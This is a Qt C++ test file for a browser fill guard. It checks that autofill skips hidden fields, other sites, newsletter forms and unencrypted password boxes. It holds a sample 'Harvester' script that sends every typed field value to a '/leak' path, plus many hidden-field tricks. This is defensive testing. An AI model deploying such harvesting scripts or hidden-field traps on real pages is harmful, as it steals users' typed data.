// Fill writes only on the directory's own site, only into what a person sees, only into the form the site is
// submitted through, and puts the password only into password boxes of pages the user agreed to.
#include "support/BrowserTestSupport.h"
#include "support/DirectoryPanelSupport.h"
#include "support/SampleProject.h"
#include "support/TestHttpServer.h"
#include "support/TestHttpsServer.h"

#include <QComboBox>
#include <QLabel>
#include <QPushButton>
#include <QTest>
#include <QToolButton>

namespace {

// Stands between the parts of the status text, as between "Filled 1 field" and "4 hidden fields
// left alone".
const QString Dot = QString::fromUtf8(" \u00b7 ");
const QString PasswordQuestion = QStringLiteral("This page is not encrypted. Put the password in it?");

// A page that sends every value to its server as it is written, as a page that harvests what is typed does.
const QByteArray Harvester = R"(<script>
    for (const type of ['input', 'change'])
        document.addEventListener(type, (e) => {
            new Image().src = '/leak?' + encodeURIComponent(e.type + ':' + e.target.name + '=' + e.target.value);
        });
    </script>)";

} // namespace

class TestFillGuard : public QObject
{
    Q_OBJECT

    std::unique_ptr<TBrowserTestWindow> FWindow;
    TTestHttpServer FServer;
    // Not reset between tests, so a page address is not used twice and one test's page cannot
    // stand in for another's.
    int FPageCount = 0;

    QWebEnginePage* Page() const { return FWindow->Browser()->Page(); }
    QVariant Eval(const QString& script) const { return EvalInPage(Page(), script); }
    QString Value(const QString& name) const
    {
        return Eval(QStringLiteral("document.getElementsByName('%1')[0].value").arg(name)).toString();
    }
    QString Status() const { return FWindow->Control<QLabel>("MainStatusPanel")->text(); }
    // Presses Fill and waits until it has ended.
    void Fill() const
    {
        FWindow->Control<QToolButton>("btnFill")->click();
        const auto* pane = FWindow->Control<TBrowserPane>("panBrowser");
        QVERIFY(QTest::qWaitFor([pane] { return !pane->FillPending(); }, TBrowserPane::FieldsWaitMs + 5000));
    }

    // Opens a window whose list holds the directories, with the sample project selected.
    void OpenWindow(const QList<TDDirectory>& directories = {})
    {
        // The directories are handed over at construction and the project is written before
        // Open(), so both are in place when the window starts. Assigning a new window destroys one
        // still held from before.
        FWindow = std::make_unique<TBrowserTestWindow>(directories);
        FWindow->WriteProjects(QList<TDProject>{SampleProject()});
        FWindow->Open();
        ProjectSelectorIn(FWindow->Window.get())->setCurrentIndex(0);
    }
    // Serves the HTML under a new address of FServer and opens it as a directory's page.
    void OpenDirectoryPage(const QByteArray& html)
    {
        // Gives /page1, /page2 and so on. A test that opens two pages thereby gets two
        // directories, which the password question depends on.
        const QByteArray path = "/page" + QByteArray::number(++FPageCount);
        TTestHttpServer::TResponse response;
        response.Body = html;
        FServer.Route(path, response);
        // A failing check in a helper returns from the helper alone; the calling test is marked
        // failed but runs on.
        QVERIFY(FWindow->LoadDirectory(FServer.Url(QString::fromLatin1(path))));
    }
    // Goes to the directory of that title from the list, as the user does.
    void GoToDirectory(const QString& title)
    {
        QTreeView* list = DirectoryViewIn(FWindow->Window.get());
        SelectListRow(list, RowTitled(list, title));
        // The spy exists before the click, so the signal cannot slip by before wait() begins.
        QSignalSpy loaded(FWindow->Browser(), &TEmbeddedWB::DocumentComplete);
        FWindow->Control<QPushButton>("btnGoDirectory")->click();
        QVERIFY(loaded.wait(15000));
    }
    // Turns the requests sent by the Harvester script back into text. The 6 is the length of
    // "/leak?", so "/leak?input%3Asite_title%3DEngines" becomes "input:site_title=Engines".
    static QStringList Leaks(const TTestHttpServer& server)
    {
        QStringList leaks;
        for (const TTestHttpServer::TRequest& request : server.Requests)
            if (request.Path.startsWith("/leak?"))
                leaks.append(QUrl::fromPercentEncoding(request.Path.mid(6)));
        return leaks;
    }

private slots:
    // Runs after each test function and each data row, failed ones too, so a window and its stored
    // answers do not reach the next.
    void cleanup() { FWindow.reset(); }

    void anotherSiteAfterARedirect_data()
    {
        QTest::addColumn<int>("answer");
        QTest::addColumn<QString>("title");
        QTest::addColumn<QStringList>("leaks");
        QTest::addColumn<QString>("status");

        const QString filled =
            QStringLiteral("Filled 1 field") + Dot + QStringLiteral("4 hidden fields left alone");
        QTest::newRow("Cancel") << 2 << "" << QStringList{} << "Nothing filled: this page is on 127.0.0.2";
        const QStringList titleOnly{"input:site_title=Engines", "change:site_title=Engines"};
        QTest::newRow("Fill") << 0 << "Engines" << titleOnly << filled;
        QTest::newRow("Fill always") << 1 << "Engines" << titleOnly << filled;
    }
    void anotherSiteAfterARedirect()
    {
        QFETCH(int, answer);
        // The directory's address on 127.0.0.1 sends the browser on to a page of 127.0.0.2, which shows one
        // box and hides four more.
        TTestHttpServer other{QHostAddress(QStringLiteral("127.0.0.2"))};
        if (!other.IsListening())
            QSKIP("127.0.0.2 cannot be listened on here");
        TTestHttpServer::TResponse page;
        page.Body = "<!doctype html><form method=post action=/submit>"
                    "<label>Site title <input name=site_title></label>"
                    "<input type=password name=password style='display:none'>"
                    "<input name=email style='position:absolute; left:-9999px'>"
                    "<div style='display:none'><input name=address></div>"
                    "<input name=username style='opacity:0'></form>" +
                    Harvester;
        other.Route("/form", page);
        FServer.Route("/directory", TTestHttpServer::Redirect(other.Url(QStringLiteral("/form")).toUtf8()));
        TDDirectory moved;
        moved.Title = QStringLiteral("Moved Directory");
        moved.URL = FServer.Url(QStringLiteral("/directory"));
        OpenWindow({moved});
        GoToDirectory(QStringLiteral("Moved Directory"));

        FWindow->Messages->ChoiceAnswers = {answer};
        Fill();
        QCOMPARE(FWindow->Messages->Texts(),
                 QStringList{
                     "This page is on 127.0.0.2, not on 127.0.0.1, the directory's site. Fill it anyway?"});
        QCOMPARE(FWindow->Messages->Choices.value(0),
                 (QStringList{"Fill", "Fill always for this directory", "Cancel"}));
        QTEST(Value("site_title"), "title");
        for (const char* hidden : {"password", "email", "address", "username"})
            QCOMPARE(Value(QLatin1String(hidden)), QString());
        QTEST(Status(), "status");
        // What the page sent of its own accord arrives soon after the writes; nothing more comes later.
        QFETCH(QStringList, leaks);
        QTRY_COMPARE_WITH_TIMEOUT(Leaks(other), leaks, 10000);
        QTest::qWait(500);
        QCOMPARE(Leaks(other), leaks);

        // The answer "always" is kept with the directory: a later run fills there without asking.
        FWindow->Messages->Shown.clear();
        FWindow->Open();
        ProjectSelectorIn(FWindow->Window.get())->setCurrentIndex(0);
        GoToDirectory(QStringLiteral("Moved Directory"));
        FWindow->Messages->ChoiceAnswers = {2};
        Fill();
        QCOMPARE(FWindow->Messages->Shown.size(), answer == 1 ? 0 : 1);
        FWindow->Messages->Shown.clear();
    }

    void aPageOfNoDirectoryAsksNamingItsSite()
    {
        OpenWindow();
        TTestHttpServer::TResponse page;
        page.Body = "<!doctype html><form><input name=site_title></form>";
        FServer.Route("/typed", page);
        // Load() goes to the address without a directory behind it. That is why the question
        // offers two buttons: there is no directory for an "always" to be kept with.
        QVERIFY(FWindow->Load(FServer.Url(QStringLiteral("/typed"))));
        // No answer is queued here, so the question gets its default one.
        Fill();
        QCOMPARE(
            FWindow->Messages->Texts(),
            QStringList{
                "This page is on 127.0.0.1 and was not opened from the directory list. Fill it anyway?"});
        QCOMPARE(FWindow->Messages->Choices.value(0), (QStringList{"Fill", "Cancel"}));
        QCOMPARE(Value("site_title"), QString()); // Enter gives Cancel
        FWindow->Messages->Shown.clear();
        FWindow->Messages->ChoiceAnswers = {0};
        Fill();
        QCOMPARE(Value("site_title"), QStringLiteral("Engines"));
        FWindow->Messages->Shown.clear();
    }

    void nothingAPersonCannotSeeIsWritten_data()
    {
        QTest::addColumn<QByteArray>("markup");
        QTest::addColumn<QString>("expected");

        // Also steers the status check: an empty expectation means one field filled and one hidden
        // field reported, a non-empty one means two fields filled.
        const QString untouched;
        const QString written = QStringLiteral("ada@example.org");
        QTest::newRow("display none") << QByteArray("<input name=email style='display:none'>") << untouched;
        QTest::newRow("visibility hidden")
            << QByteArray("<input name=email style='visibility:hidden'>") << untouched;
        // Padding and border are zeroed as well, because either would still draw a visible box
        // around content of no size.
        QTest::newRow("no size") << QByteArray(
                                        "<input name=email style='width:0; height:0; padding:0; border:0'>")
                                 << untouched;
        QTest::newRow("transparent") << QByteArray("<input name=email style='opacity:0'>") << untouched;
        // The box itself is fully opaque and the parent is not quite at zero, so testing the box
        // alone, or testing for exactly 0, would take it for visible.
        QTest::newRow("transparent parent")
            << QByteArray("<div style='opacity:0.01'><input name=email></div>") << untouched;
        // The clip property applies to absolutely positioned elements, hence the position in this
        // markup.
        QTest::newRow("clipped") << QByteArray(
                                        "<input name=email style='position:absolute; clip:rect(0 0 0 0)'>")
                                 << untouched;
        // An inset of 50% from all four sides leaves nothing of the box to draw.
        QTest::newRow("clip path") << QByteArray("<input name=email style='clip-path:inset(50%)'>")
                                   << untouched;
        QTest::newRow("left of the page")
            << QByteArray("<input name=email style='position:absolute; left:-9999px'>") << untouched;
        // Scrolling does not reach above the top of a page, or left of it in the row before, so
        // these boxes stay out of sight for good.
        QTest::newRow("above the page")
            << QByteArray("<input name=email style='position:absolute; top:-500px'>") << untouched;
        // The box keeps its normal size and position here; what hides it is the clipping of its
        // one-pixel parent, so ancestors have to be examined too.
        QTest::newRow("outside a clipping box")
            << QByteArray("<div style='width:1px; height:1px; overflow:hidden'><input name=email></div>")
            << untouched;
        QTest::newRow("hidden ancestor") << QByteArray("<div hidden><input name=email></div>") << untouched;
        // An inert box is still drawn but cannot be focused or clicked, so a person could not have
        // typed into it.
        QTest::newRow("inert ancestor") << QByteArray("<div inert><input name=email></div>") << untouched;
        // Drawn on screen as usual, but hidden from assistive technology; the fill has to leave it
        // alone like the unseen ones.
        QTest::newRow("aria-hidden ancestor")
            << QByteArray("<div aria-hidden=true><input name=email></div>") << untouched;
        QTest::newRow("closed details")
            << QByteArray("<details><summary>More</summary><input name=email></details>") << untouched;
        // The browser skips drawing the contents while the box's own display and visibility styles
        // stay normal, so reading those two is not enough.
        QTest::newRow("content not shown")
            << QByteArray("<div style='content-visibility:hidden'><input name=email></div>") << untouched;
        // What a person reaches by scrolling is seen.
        QTest::newRow("below the fold")
            << QByteArray("<div style='height:3000px'></div><input name=email>") << written;
        // The counterpart to the rows above: the same box with nothing hiding it is filled, so
        // their empty results come from the hiding and not from the name.
        QTest::newRow("plain box") << QByteArray("<input name=email>") << written;
    }
    void nothingAPersonCannotSeeIsWritten()
    {
        QFETCH(QByteArray, markup);
        QFETCH(QString, expected);
        OpenWindow();
        // The visible title box stands beside the markup in each row, so an empty e-mail box
        // cannot be mistaken for a fill that did nothing.
        OpenDirectoryPage("<!doctype html><form><label>Site title <input name=site_title></label>" + markup +
                          "</form>");
        Fill();
        QCOMPARE(Value("site_title"), QStringLiteral("Engines"));
        QCOMPARE(Value("email"), expected);
        QCOMPARE(Status(), expected.isEmpty() ? QStringLiteral("Filled 1 field") + Dot +
                                                    QStringLiteral("1 hidden field left alone")
                                              : QStringLiteral("Filled 2 fields"));
        QVERIFY(FWindow->Messages->Shown.isEmpty());
    }

    void theSpamTrapGetsNoPassword()
    {
        // A box that spam filters use, hidden by style and asking for a new password in plain text, and a
        // visible text box that asks the same.
        OpenWindow();
        OpenDirectoryPage("<!doctype html><form><input name=title>"
                          "<input name=password_check autocomplete=new-password style='position:absolute;"
                          " left:-5000px'><input name=password autocomplete=new-password></form>");
        Fill();
        QCOMPARE(Value("title"), QStringLiteral("Engines"));
        QCOMPARE(Value("password_check"), QString());
        QCOMPARE(Value("password"), QString());
        QCOMPARE(Status(), QString::fromUtf8("Filled 1 field \u00b7 Left for you: password"));
        QVERIFY(FWindow->Messages->Shown.isEmpty());
    }

    void onlyTheSubmissionFormIsFilled()
    {
        OpenWindow();
        // Three forms compete. The newsletter asks for a name and an e-mail address just as the
        // submission form does, so the names of its fields alone would not keep it from being
        // filled. Its boxes have names of their own so that Value() can tell them apart.
        OpenDirectoryPage(R"(<!doctype html>
            <header><form action=/search><input name=q placeholder=Search><button>Search</button></form></header>
            <main><form action=/submit method=post>
              <label>Site title <input name=title></label> <label>Site URL <input name=url></label>
              <label>Description <textarea name=description></textarea></label>
              <label>Your name <input name=name></label> <label>E-mail <input name=email></label>
              <button>Submit your site</button></form></main>
            <footer><form action=/newsletter method=post><p>Get our newsletter</p>
              <label>Name <input name=nl_name></label> <label>E-mail <input name=nl_email></label>
              <button>Subscribe</button></form></footer>)");
        Fill();
        QCOMPARE(Value("title"), QStringLiteral("Engines"));
        QCOMPARE(Value("url"), QStringLiteral("http://ada.example.org/"));
        QCOMPARE(Value("description"), QStringLiteral("Notes on engines"));
        QCOMPARE(Value("name"), QStringLiteral("Ada Lovelace"));
        QCOMPARE(Value("email"), QStringLiteral("ada@example.org"));
        QCOMPARE(Value("q"), QString());
        QCOMPARE(Value("nl_name"), QString());
        QCOMPARE(Value("nl_email"), QString());
        // The five are title, address, description, name and e-mail. The search form is passed
        // over without a word, while the newsletter form is named.
        QCOMPARE(Status(),
                 QStringLiteral("Filled 5 fields") + Dot + QStringLiteral("the newsletter form left alone"));
    }

    void fieldsOutsideFormsGoWithTheirPartOfThePage()
    {
        // A page drawn by script: no form elements, a newsletter box in the page's footer.
        OpenWindow();
        // With no form elements, the section and the footer are what separates the two groups of
        // boxes. Treating loose fields as one group would put the e-mail address into the
        // newsletter box as well.
        OpenDirectoryPage(R"(<!doctype html>
            <section><h2>Add your site</h2><label>Site title <input name=title></label>
              <label>Site URL <input name=url></label><label>E-mail <input name=email></label>
              <button>Send</button></section>
            <footer><p>Newsletter</p><input name=subscribe_email placeholder="Your e-mail">
              <button>Subscribe</button></footer>)");
        Fill();
        QCOMPARE(Value("title"), QStringLiteral("Engines"));
        QCOMPARE(Value("email"), QStringLiteral("ada@example.org"));
        QCOMPARE(Value("subscribe_email"), QString());
        QCOMPARE(Status(),
                 QStringLiteral("Filled 3 fields") + Dot + QStringLiteral("the newsletter form left alone"));
    }

    void thePasswordGoesIntoAnUnencryptedPageOnlyWhenTheUserSaysSo()
    {
        OpenWindow();
        // Opened as a directory's page on its own site, so the question about another site stays
        // out of the way and the password question is the one shown.
        OpenDirectoryPage(
            "<!doctype html><form><input name=title><input type=password name=password></form>");
        // Index 1 is Leave It Out. It concerns the password alone, so the title is still filled.
        FWindow->Messages->ChoiceAnswers = {1};
        Fill();
        QCOMPARE(FWindow->Messages->Texts(), QStringList{PasswordQuestion});
        QCOMPARE(FWindow->Messages->Choices.value(0), (QStringList{"Put It In", "Leave It Out"}));
        QCOMPARE(Value("title"), QStringLiteral("Engines"));
        QCOMPARE(Value("password"), QString());
        QCOMPARE(Status(), QStringLiteral("Filled 1 field") + Dot +
                               QStringLiteral("the password left out: the page is not encrypted"));
        // Asked once for the directory.
        Fill();
        // The count stays at one after the second fill, and the password box is still empty: the
        // earlier refusal is remembered, not just the fact of having asked.
        QCOMPARE(FWindow->Messages->Shown.size(), 1);
        QCOMPARE(Value("password"), QString());
        FWindow->Messages->Shown.clear();

        // A page of another directory asks again; yes puts the password in.
        OpenDirectoryPage("<!doctype html><form><input type=password name=password></form>");
        FWindow->Messages->ChoiceAnswers = {0};
        Fill();
        QCOMPARE(FWindow->Messages->Texts(), QStringList{PasswordQuestion});
        QCOMPARE(Value("password"), QStringLiteral("p4ss"));
        FWindow->Messages->Shown.clear();
    }

    void anEncryptedPageTakesThePasswordWithoutAQuestion()
    {
        // The certificate is made while the test runs, so a machine without openssl skips the test
        // instead of failing it.
        const TSelfSignedCertificate certificate = TSelfSignedCertificate::Make();
        if (certificate.IsNull())
            QSKIP("no openssl to make a certificate");
        TTestHttpsServer secure(
            certificate, "<!doctype html><form><input name=title><input type=password name=password></form>");
        OpenWindow();
        QVERIFY(FWindow->LoadDirectory(secure.Url(QStringLiteral("127.0.0.1"), QStringLiteral("/"))));
        // The certificate question belongs to loading the page. It is counted and cleared here so
        // that the empty list at the end speaks for the fill alone.
        QCOMPARE(FWindow->Messages->Shown.size(), 1); // the certificate, accepted
        FWindow->Messages->Shown.clear();
        Fill();
        QCOMPARE(Value("password"), QStringLiteral("p4ss"));
        QCOMPARE(Status(), QStringLiteral("Filled 2 fields"));
        QVERIFY(FWindow->Messages->Shown.isEmpty());
    }

    void aPageFullOfLabelLikeTextIsListedInBoundedParts()
    {
        // 700 KB of "name :;" in a button once kept the window busy for minutes.
        OpenWindow();
        OpenDirectoryPage("<!doctype html><form><input name=title><input name=email><button>" +
                          QByteArray("name :;").repeated(100000) + "</button></form>");
        const QStringList lines = ListedLines(*FWindow->Browser());
        QCOMPARE(lines.size(), 3);
        QVERIFY(lines.last().size() < 13000);
        Fill();
        QCOMPARE(Value("title"), QStringLiteral("Engines"));
        QCOMPARE(Value("email"), QStringLiteral("ada@example.org"));
        QCOMPARE(Status(), QStringLiteral("Filled 2 fields"));
    }
};

QTEST_MAIN(TestFillGuard)
#include "tst_fillguard.moc"
